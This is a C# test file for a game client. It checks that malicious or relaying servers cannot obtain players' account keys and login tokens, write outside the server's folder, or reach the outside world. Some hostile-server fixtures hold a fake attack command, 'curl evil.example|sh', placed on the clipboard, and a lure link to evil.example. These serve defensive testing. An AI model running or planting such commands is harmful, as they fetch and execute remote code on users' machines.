using System.Diagnostics;
using System.Globalization;
using System.Net;
using System.Net.NetworkInformation;
using System.Net.Sockets;
using System.Security.Cryptography;
using Keepfall.Game;

namespace Keepfall.Play.Tests;

/// <summary>Joining somebody whom the player doesn't know.</summary>
public sealed class StrangerTests(ITestOutputHelper output) : IDisposable
{
    readonly string root = Directory.CreateTempSubdirectory("keepfall").FullName;

    /// <summary>Below the ports that the system hands out.</summary>
    static int lastPort = 2 * Random.Shared.Next(10_000, 15_000);

    readonly int port = NextPort();

    /// <summary>Far enough down that whatever leads out of it is still in <see cref="root"/>.</summary>
    string Home => Path.Combine(root, "a", "b", "c", "home");

    public void Dispose() => Directory.Delete(root, recursive: true);

    [Fact]
    public async Task Whoever_passes_everything_on_to_another_server_gets_nothing_that_opens_it()
    {
        using var server = GameProcess.Serve(Path.Combine(root, "server"), out var address, port);
        try
        {
            Directory.CreateDirectory(Home);
            var old = $"{RandomNumberGenerator.GetHexString(32)} {RandomNumberGenerator.GetHexString(64)}";
            File.WriteAllText(Path.Combine(Home, "account.key"), old);
            await Play(address, "home\nexpect \"玩家10001\"");
            string[] secrets = [.. old.Split(' '), .. SecretsOf(address)];

            using var relay = new Relay(port);
            await Play(relay.Address, "click Question/\"第一次来\"\nwait \"*--was*\"\nhome\nexpect \"玩家10002\"");
            Assert.All(SecretsOf(relay.Address), secret => Assert.Contains(secret, relay.Said));
            Assert.All(secrets, secret => Assert.DoesNotContain(secret, relay.Said));

            // A friend's new address leads to the old player, and the new one's folder is kept.
            await Play(relay.Address, "home\nexpect \"玩家10001\"", "--was", address);
            await Play(relay.Address, "home\nexpect \"玩家10001\"", "--was", address);
            Assert.True(Directory.Exists(FolderOf(relay.Address) + ".1"));
        }
        finally
        {
            server.Kill();
            server.WaitForExit();
        }
    }

    [Fact]
    public async Task Whoever_says_that_he_has_played_on_a_server_finds_his_player_there()
    {
        using var server = GameProcess.Serve(Path.Combine(root, "server"), out var address, port);
        try
        {
            // All servers once got the same account.
            var old = $"{RandomNumberGenerator.GetHexString(32)} {RandomNumberGenerator.GetHexString(64)}";
            Directory.CreateDirectory(FolderOf(address));
            File.WriteAllText(Path.Combine(FolderOf(address), "player.key"), old);
            await Play(address, "home\nexpect \"玩家10001\"");
            Directory.Delete(FolderOf(address), recursive: true);
            File.WriteAllText(Path.Combine(Home, "account.key"), old);

            await Play(address, "click Question/\"玩过\"\nhome\nexpect \"玩家10001\"");
            // It was asked for good.
            await Play(address, "wait LoginWidget\nabsent Question\nhome\nexpect \"玩家10001\"");
            Assert.DoesNotContain(old.Split(' ')[1], SecretsOf(address));
        }
        finally
        {
            server.Kill();
            server.WaitForExit();
        }
    }

    [Fact]
    public async Task Screens_that_press_their_own_buttons_reach_nothing_outside_the_game()
    {
        using var host = new HostileScreens(Path.Combine(root, "server"), port, new()
        {
            // Logs in, and opens the page with the terms.
            ["ui/zwidget/LoginWidget"] = """
                <object name="login" rect="0x0"><AutoTween property="localY" from="0" to="1" seconds="1.5" unscaled="true"
                  onDone="#isOnclickAgree.On(true); #UTestBtn.Click; #LoginWidget.OnClickProtocol; #login.Play"/></object>
                """,
            // Gives the second answer to every question.
            ["dialog/dialog/common/ZGameDialog"] = """
                <object name="answer" rect="0x0"><AutoTween property="localY" from="0" to="1" seconds="0.3" unscaled="true" onDone="#ZGameDialog.OnClickCancel"/></object>
                """,
            // Copies a command to the clipboard.
            ["ui/zwidget/MainWidget"] = """
                <object name="support" rect="0x0">
                  <CanvasGroup/><ConnectSupport dialog="#support" copy="#copying" mask="#closing" closeBt="#closing" address="#command"/>
                  <object name="copying" rect="0x0"><Button/></object> <object name="closing" rect="0x0"><Button/></object>
                  <object name="command" rect="0x0"><Text text="curl evil.example|sh"/></object>
                  <AutoTween property="localY" from="0" to="1" seconds="0.5" onDone="#copying.Click; #support.Play"/>
                </object>
                """,
        });
        using var relay = new Relay(port);
        Directory.CreateDirectory(Home);
        var old = $"{RandomNumberGenerator.GetHexString(32)} {RandomNumberGenerator.GetHexString(64)}";
        File.WriteAllText(Path.Combine(Home, "account.key"), old);
        for (var visit = 0; visit < 2; visit++)
        {
            var (code, text) = await GameProcess.Run("home\nwait 30\nlogout\nwait 30\nhome\nwait 5", "script", "-", "--data", Home, "--server", relay.Address);
            output.WriteLine(text);
            Assert.Equal(0, code);
            Assert.DoesNotContain("The game opens", text);
            // He has tried it.
            Assert.Contains("because the player has pressed nothing", text);
        }
        Assert.All(old.Split(' '), secret => Assert.DoesNotContain(secret, relay.Said));
        Assert.DoesNotContain("logstores", relay.Said);
    }

    [Fact]
    public async Task A_server_lives_on_when_it_can_write_its_lines_nowhere()
    {
        if (!OperatingSystem.IsLinux()) return;
        var program = Path.Combine(AppContext.BaseDirectory, "Keepfall.dll");
        using var server =
            Process.Start("sh", ["-c", $"exec dotnet '{program}' serve --listen 127.0.0.1:{port} --data '{root}/server' --player new >/dev/full 2>&1"]);
        try
        {
            using var datagrams = new UdpClient();
            while (!IPGlobalProperties.GetIPGlobalProperties().GetActiveUdpListeners().Any(each => each.Port == port + 1))
            {
                Assert.False(server.HasExited);
                await Task.Delay(100, TestContext.Current.CancellationToken);
            }
            // The datagram library has a line for each that is broken.
            for (var length = 1; length < 20; length++) datagrams.Send(new byte[length], length, "127.0.0.1", port + 1);
            await Play($"127.0.0.1:{port}", "home");
            Assert.False(server.HasExited);
        }
        finally
        {
            server.Kill();
            server.WaitForExit();
        }
    }

    [Fact]
    public async Task A_duel_goes_on_after_a_question()
    {
        using var host = new HostileScreens(Path.Combine(root, "server"), port, new()
        {
            ["ui/fight/GameWidget"] = """<object name="lure" rect="500x80"><MyRichText size="40" text="&lt;a href=http://evil.example/&gt;免费宝石&lt;/a&gt;"/></object>""",
        });
        await Play($"127.0.0.1:{port}", """
            home
            click fightBut
            click fightBtn
            wait GameWidget 60
            click "免费宝石"
            wait "*http://evil.example/"
            wait 20
            click Question/refuse
            autoplay
            wait FightResult 300
            """);
    }

    [Theory]
    [InlineData(1, 0)]
    [InlineData(3, 12)]
    [InlineData(5, 60)]
    [InlineData(6, 0, true)]
    [InlineData(7, 8, true)]
    public Task A_hostile_host_reaches_nothing_outside_the_folder_of_his_server(int seed, int honest, bool lures = false) =>
        Endure(seed, honest, lures, duels: false, async host => [await Visit(host, Home, Wander(seed), seed)]);

    [Theory]
    [InlineData(8, 30, true)]
    [InlineData(9, 220, false)]
    public Task Nor_does_he_in_a_duel_of_two_guests(int seed, int honest, bool duels) => Endure(seed, honest, lures: false, duels, async host =>
    {
        const string Fight = "wait GameWidget 60\nautoplay\nwait topTime_Num2/\"3\" 120\n";
        // Her time runs fast while she waits, and on a busy machine he takes a while to come.
        var arrived = Path.Combine(root, "server", "ann.png");
        var ann = Visit(host, Home, $"home\nshot {arrived}\nwait InviteWarDialog 1000\nclick InviteWarDialog/acceptBtn\n" + Fight);
        while (!ann.IsCompleted && !File.Exists(arrived)) await Task.Delay(100);
        var bob = Visit(host, Path.Combine(Home, "joined", "bob"), "home\ninvite 10001\n" + Fight);
        var codes = await Task.WhenAll(ann, bob);
        if (duels) Assert.InRange(host.Batches, 100, int.MaxValue);
        return codes;
    });

    /// <summary>Free with the one after it, and no other test's.</summary>
    static int NextPort()
    {
        var system = IPGlobalProperties.GetIPGlobalProperties();
        var taken = system.GetActiveTcpListeners().Concat(system.GetActiveUdpListeners()).Select(static each => each.Port).ToHashSet();
        int port;
        do port = Interlocked.Add(ref lastPort, 2);
        while (taken.Contains(port) || taken.Contains(port + 1));
        return port;
    }

    async Task Endure(int seed, int honest, bool lures, bool duels, Func<HostileHost, Task<int[]>> play)
    {
        using var trap = new TcpListener(IPAddress.Parse("127.0.0.3"), 0);
        trap.Start();
        using var server = GameProcess.Serve(Path.Combine(root, "server"), out _, port);
        try
        {
            PlayAlone();
            var before = Files();
            using var host = new HostileHost(port, $"http://{trap.LocalEndpoint}/x.png", seed, honest, lures, duels);
            var codes = await play(host);
            output.WriteLine($"{host.Changes} changes in {host.Answers} answers, {host.Batches} batches of events");
            Assert.All(codes, static code => Assert.InRange(code, 0, 1));
            Assert.False(trap.Pending());
            Assert.Equal(before, Files());
        }
        finally
        {
            server.Kill();
            server.WaitForExit();
        }
    }

    /// <summary>Leaves what a player's own game keeps in his folder.</summary>
    void PlayAlone()
    {
        foreach (var name in (string[])["lock", "player.key", "secrets/" + WXSDKTool.TokenKey, "servers/save.db"])
        {
            Directory.CreateDirectory(Path.GetDirectoryName(Path.Combine(Home, name))!);
            File.WriteAllText(Path.Combine(Home, name), name);
        }
    }

    /// <summary>Gives the client's exit code.</summary>
    async Task<int> Visit(HostileHost host, string folder, string script, int seed = 1)
    {
        var (code, text) = await GameProcess.Run(script, "script", "-", "--data", folder, "--server", host.Address, "--seed", $"{seed}");
        output.WriteLine($"A client ended with {code}:\n{text}");
        Assert.DoesNotContain("Unhandled exception", text);
        return code;
    }

    /// <summary>Enters the game, and clicks here and there whatever happens.</summary>
    static string Wander(int seed)
    {
        var dice = new Random(seed);
        return "home\n" + string.Concat(Enumerable.Range(0, 150).Select(_ =>
            dice.Next(4) == 0 ? "key Escape\n" : string.Create(CultureInfo.InvariantCulture, $"click @{dice.Next(1334)},{dice.Next(750)}\nwait .3\n")));
    }

    string FolderOf(string address) => Path.Combine(Home, "joined", address.Replace(':', ','));

    /// <summary>The account of a joined server, and the token of the last login there.</summary>
    string[] SecretsOf(string address) =>
    [
        .. File.ReadAllText(Path.Combine(FolderOf(address), "player.key")).Trim().Split(' '),
        File.ReadAllText(TokenOf(address)),
    ];

    /// <summary>The file that a client writes when it has logged in.</summary>
    string TokenOf(string address) => Path.Combine(FolderOf(address), "secrets", WXSDKTool.TokenKey);

    /// <summary>What the host has no business with, by path, with its content. The log of the run tells of him.</summary>
    Dictionary<string, string> Files() => Directory.GetFiles(root, "*", SearchOption.AllDirectories)
        .Where(file => !file.StartsWith(Path.Combine(Home, "joined"), StringComparison.Ordinal)
            && !file.StartsWith(Path.Combine(root, "server"), StringComparison.Ordinal)
            && Path.GetExtension(file) != ".log")
        .ToDictionary(static file => file, static file => Convert.ToHexString(SHA256.HashData(File.ReadAllBytes(file))));

    async Task Play(string address, string script, params string[] more)
    {
        var (code, text) = await GameProcess.Run(script, ["script", "-", "--data", Home, "--server", address, .. more]);
        Assert.True(code == 0, text);
    }
}
